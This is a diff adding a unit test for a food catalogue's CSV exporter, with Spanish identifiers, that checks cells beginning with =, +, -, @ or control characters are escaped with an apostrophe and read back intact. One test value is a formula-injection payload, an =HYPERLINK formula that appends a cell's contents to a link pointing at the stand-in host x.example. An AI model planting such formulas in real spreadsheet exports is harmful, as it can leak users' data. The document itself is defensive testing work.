@@ -229,3 +229,49 @@ test('barcodes are read in their catalogue form, written back, and left out when
   assert.deepEqual(otra.filas, r.filas);
   assert.ok(!escribirCatalogoCsv([{ id: 1, ...PLATANO }]).includes('codigo_barras'));
 });
+
+test('a text cell a spreadsheet would run as a formula is written behind a mark, and read back whole', () => {
+  // [name, how its cell reads in the spreadsheet export]
+  const celdas: [string, string][] = [
+    [
+      '=HYPERLINK("http://x.example/?"&A1;"Clic")',
+      `"'=HYPERLINK(""http://x.example/?""&A1;""Clic"")"`,
+    ],
+    ['+34 galletas', "'+34 galletas"],
+    ['-5 % azúcar', "'-5 % azúcar"],
+    ['@SUM(A1)', "'@SUM(A1)"],
+    ['\tTabulada', "'\tTabulada"],
+    ['\rRetorno', `"'\rRetorno"`],
+    ["'Apóstrofo inicial", "''Apóstrofo inicial"],
+    ["'=ya marcada", "''=ya marcada"],
+    ["D'Or galletas", "D'Or galletas"],
+    ['Yogur = bueno', 'Yogur = bueno'],
+  ];
+  const filas = celdas.map(([nombre], i) => ({
+    id: i + 1,
+    nombre,
+    categoria: i === 0 ? '=1+1' : i === 1 ? "'Lácteos" : null,
+    cantidad_referencia: 100,
+    unidad: i === 2 ? '-g' : 'g',
+    puntos_referencia: i === 3 ? 0 : 2.5,
+  }));
+  const hoja = escribirCatalogoCsv(filas, true);
+  const lineas = hoja.split('\r\n');
+  celdas.forEach(([nombre, celda]) => {
+    assert.ok(
+      lineas.some((l) => l.startsWith(`${celda};`)),
+      `${JSON.stringify(nombre)} in ${hoja}`,
+    );
+  });
+  assert.ok(hoja.includes(`;'=1+1;`) && hoja.includes(`;'-g;`), 'categories and units too');
+  assert.ok(hoja.includes(';0\r\n') && hoja.includes(';100;'), 'numbers never get the mark');
+  for (const forma of [true, false]) {
+    const leida = leerCatalogoCsv(utf8(escribirCatalogoCsv(filas, forma)));
+    assert.ok(leida.ok, JSON.stringify(leida));
+    assert.deepEqual(
+      leida.filas,
+      filas.map(({ id: _, ...f }) => f),
+      `round trip, ${forma ? 'spreadsheet' : 'plain'} form`,
+    );
+  }
+});
